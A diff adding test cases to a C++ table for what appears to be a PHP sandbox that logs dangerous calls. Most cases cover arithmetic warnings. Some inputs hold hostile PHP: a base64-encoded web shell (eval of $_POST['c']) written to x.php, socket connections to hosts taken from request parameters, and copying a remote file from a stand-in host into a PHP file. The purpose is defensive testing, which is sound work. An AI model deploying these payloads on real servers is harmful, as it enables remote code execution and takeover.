@@ -164,6 +164,27 @@ const Case kCases[] = {
      "readfile($_GET[\"f\"]);\nunlink($_POST[\"d\"]);\ncopy(http://h/x.txt, x.php);\n"},
     {"NonNumericArithmetic", "<?php echo \"a\" * 2, \"|\", 1 % 0;",
      "\nWarning: A non-numeric value encountered in ", true},
+    {"NonNumericCompoundAssignment",
+     "<?php $d = 'x'; $d += 5; $m = 'y'; $m *= 3; $q = 7; $q /= 0; $k = 'z'; $k .= 'w'; echo @$d, '|', $m, '|', "
+     "var_export($q, true), '|', $k;",
+     "\nWarning: A non-numeric value encountered in ", true},
+    {"NonNumericCompoundAssignmentGoesOn",
+     "<?php $d = 'x'; @$d += 5; $m = 'y'; @($m *= 3); $q = 7; @($q /= 0); $k = 'z'; $k .= 'w'; $n = 2; $n **= 3; "
+     "@($t += 'n'); echo $d, '|', $m, '|', var_export($q, true), '|', $k, '|', $n, '|', $t;",
+     "5|0|false|zw|8|0"},
+    {"MethodOnNothingWarnsAndGoesOn",
+     "<?php $db = null; $r = @$db->query($_GET['q']); echo var_export($r, true), '|'; $f = false; "
+     "@$f->bind(1)->run(); $o = new ArrayObject([1]); echo $o->count(), '|', @$db->fetch('x') ?? 'none';",
+     "'$_GET[\"q\"]'|1|none"},
+    {"GarbageUnserializesAsFalseInAFirstRun", "<?php var_export(@unserialize('x:1:{'));", "false"},
+    {"PrintedLinesSurviveDiscardedBuffers",
+     "<?php ob_start(); echo 'hidden'; @fputs(fopen('x.php', 'w'), base64_decode('PD9waHAgZXZhbCgkX1BPU1RbJ2MnXSk7Pz4=')); "
+     "ob_end_clean(); ob_start(); eval('echo 1;'); $o = ob_get_clean(); echo '|', $o;",
+     "fputs(<?php eval($_POST['c']);?>);\neval(echo 1;);\n|1"},
+    {"ConnectionToARequestedHostIsShown",
+     "<?php $s = fsockopen($_POST['ip'], $_POST['port'], $e, $m); var_export($s); "
+     "@stream_socket_client('tcp://' . $_GET['h'] . ':80'); fsockopen('localhost', 80);",
+     "fsockopen($_POST[\"ip\"], $_POST[\"port\"]);\nfalsestream_socket_client(tcp://$_GET[\"h\"]:80);\n"},
     {"SeveralDefaults", "<?php switch (5) { default: echo \"first\"; case 1: echo \"one\"; break; default: echo \"last\"; }",
      "last"},
     {"MissingFunctionWarns", "<?php echo @nosuch(1), \"after\";",
